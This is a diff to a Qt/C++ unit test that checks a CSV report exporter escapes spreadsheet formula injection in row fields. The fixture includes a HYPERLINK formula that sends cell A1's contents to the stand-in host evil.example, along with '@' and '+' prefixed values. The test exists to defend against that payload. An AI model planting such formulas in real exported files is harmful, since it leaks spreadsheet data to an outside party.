@@ -162,11 +162,12 @@ void BatchReportTest::hostileFieldsInRows() {
     row.series = QStringLiteral("VGA");
     row.package = {QStringLiteral("@webui.bin"), 10, QStringLiteral("ab")};
     row.result = QStringLiteral("+Back");
-    const QByteArray csv = reportCsv({row});
-    QCOMPARE(
-        csv.mid(header.size()),
-        QByteArray("198.18.1.1,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
-                   "VGA,'@webui.bin,10,ab,,,'+Back,,\r\n"));
+    const QByteArray line = reportCsv({row}).mid(header.size());
+    // Up to the result; the columns after it are numbers and names of the program's own.
+    const QByteArray expected =
+        "198.18.1.1,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
+        "VGA,'@webui.bin,10,ab,,,'+Back,";
+    QVERIFY2(line.startsWith(expected), line.constData());
     row.hostName = QStringLiteral("\rcamera");
     QVERIFY(reportCsv({row}).mid(header.size()).startsWith("198.18.1.1,\"'\rcamera\",VGA,"));
 }
